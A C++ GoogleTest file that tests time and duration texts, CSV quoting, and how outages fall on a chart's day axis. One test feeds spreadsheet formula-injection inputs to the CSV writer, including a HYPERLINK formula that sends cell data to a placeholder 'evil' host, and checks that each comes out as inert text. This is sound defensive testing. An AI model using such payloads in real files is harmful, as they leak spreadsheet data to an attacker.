// The texts of history rows and where outages fall on a chart's days, in a fixed time zone.
#include "history/csv.h"
#include "history/history_event.h"
#include "history/outage_days.h"
#include "tests/support/scoped_time_zone.h"

#include <gtest/gtest.h>

namespace zarvo::history {
namespace {

using test::ScopedTimeZone;

// 2026-12-01 00:00 in Shanghai (UTC+8).
constexpr Seconds kDec1 = 1796083200 - 8 * 3600;
constexpr Seconds kHour = 3600;

TEST(HistoryTexts, TimesAreLocalAndDurationsInWords) {
    // Must be in force before any text is made, since the local times below depend on the
    // process's time zone.
    ScopedTimeZone zone("Asia/Shanghai");
    EXPECT_EQ(LocalTimeText(kDec1 + 9 * kHour + 65), "2026-12-01 09:01:05");
    // Stamps for file names are in UTC, so midnight in Shanghai is 16:00 of the day before.
    EXPECT_EQ(FileTimeStamp(kDec1), "20261130T160000Z");
    // In these cases at most the two largest units appear and a unit of zero is left out: 3 days,
    // 4 hours and 59 seconds lose the seconds. A negative duration counts as zero.
    const std::pair<Seconds, const char*> durations[] = {{0, "0 秒"},
                                                         {42, "42 秒"},
                                                         {60, "1 分"},
                                                         {330, "5 分 30 秒"},
                                                         {3600, "1 小时"},
                                                         {3900, "1 小时 5 分"},
                                                         {3 * 86400 + 4 * 3600 + 59, "3 天 4 小时"},
                                                         {-5, "0 秒"}};
    for (const auto& [seconds, text] : durations) {
        EXPECT_EQ(DurationText(seconds), text) << seconds;
    }
}

// Quotes go around a field with a comma, a quote or a line break, and inner quotes are doubled. An
// empty field stays bare, and the record ends with CRLF.
TEST(HistoryTexts, CsvFieldsAreQuotedAsRfc4180Says) {
    EXPECT_EQ(CsvRecord({"plain", "a,b", "say \"hi\"", "two\r\nlines", "", "首页"}),
              "plain,\"a,b\",\"say \"\"hi\"\"\",\"two\r\nlines\",,首页\r\n");
}

// What a spreadsheet would run as a formula is written as text: a ' first, inside quotes.
TEST(HistoryTexts, CsvCellsThatLookLikeFormulasAreInert) {
    const std::pair<const char*, const char*> cells[] = {
        {"=HYPERLINK(\"http://evil/\"&A1)", "\"'=HYPERLINK(\"\"http://evil/\"\"&A1)\""},
        {"+1+1", "\"'+1+1\""},
        {"-1+1", "\"'-1+1\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\t=1", "\"'\t=1\""},
        {"\r=1", "\"'\r=1\""},
        {"a=1", "a=1"},
        {"2026-12-01 09:01:05", "2026-12-01 09:01:05"},
        {"", ""}};
    for (const auto& [text, field] : cells) {
        EXPECT_EQ(CsvField(text), field) << text;
    }
}

// Spans are in axis units: the date at index i covers i - 0.5 to i + 0.5, with its noon at i. On
// the second date, 06:00 is 1 - 0.5 + 6/24 = 0.75.
struct DaysCase {
    const char* name;
    std::vector<std::string> dates;
    std::vector<Outage> outages;
    std::vector<AxisSpan> spans;
};

class OutagesOnDays : public testing::TestWithParam<DaysCase> {};

TEST_P(OutagesOnDays, FallOnTheirDays) {
    ScopedTimeZone zone("Asia/Shanghai");
    const DaysCase& days = GetParam();
    // "Now" is noon of 2026-12-03 for an outage without an end.
    EXPECT_EQ(OutageSpansOnDays(days.dates, days.outages, kDec1 + 2 * 86400 + 12 * kHour),
              days.spans);
}

// An outage across midnight gives one span when its days are neighbours on the axis. In the last
// case the dates are swapped, so the later outage comes first at 0.25 to 0.5; the spans are
// ordered by position, and two outages that touch at 0.5 stay apart.
INSTANTIATE_TEST_SUITE_P(
    Cases, OutagesOnDays,
    testing::Values(DaysCase{"WithinOneDay",
                             {"2026-12-01", "2026-12-02"},
                             {{.start = kDec1 + 86400 + 6 * kHour,
                               .end = kDec1 + 86400 + 12 * kHour}},
                             {{.left = 0.75, .right = 1.0}}},
                    DaysCase{"AcrossMidnightJoined",
                             {"2026-12-01", "2026-12-02"},
                             {{.start = kDec1 + 18 * kHour, .end = kDec1 + 86400 + 6 * kHour}},
                             {{.left = 0.25, .right = 0.75}}},
                    DaysCase{"OpenUntilNow",
                             {"2026-12-01", "2026-12-02", "2026-12-03"},
                             {{.start = kDec1 + 86400 + 12 * kHour, .end = std::nullopt}},
                             {{.left = 1.0, .right = 2.0}}},
                    DaysCase{"OffTheDaysOrNoDate",
                             {"n/a", "2026-12-05"},
                             {{.start = kDec1, .end = kDec1 + kHour}},
                             {}},
                    DaysCase{"DaysInTheReportsOrderNotTheCalendars",
                             {"2026-12-02", "2026-12-01"},
                             {{.start = kDec1, .end = kDec1 + 6 * kHour},
                              {.start = kDec1 + 86400 + 18 * kHour, .end = kDec1 + 2 * 86400}},
                             {{.left = 0.25, .right = 0.5}, {.left = 0.5, .right = 0.75}}}),
    [](const testing::TestParamInfo<DaysCase>& param_info) {
        return std::string(param_info.param.name);
    });

TEST(HistoryTexts, AShortDayOfAClockChangeIsTwentyThreeHoursLong) {
    ScopedTimeZone zone("Europe/Berlin");
    // 2026-03-29 has 23 hours in Berlin; its midnight is 2026-03-28 23:00 UTC.
    const auto midnight = LocalDayStart("2026-03-29");
    ASSERT_TRUE(midnight);
    EXPECT_EQ(*midnight, 1774738800);
    const auto spans =
        OutageSpansOnDays({"2026-03-29"}, {{.start = *midnight, .end = *midnight + 23 * kHour}},
                          *midnight + 30 * kHour);
    // The whole day fills its whole slot. Dividing by a fixed 24 hours would end the span at about
    // 0.46 instead.
    EXPECT_EQ(spans, (std::vector<AxisSpan>{{.left = -0.5, .right = 0.5}}));
}

}  // namespace
}  // namespace zarvo::history
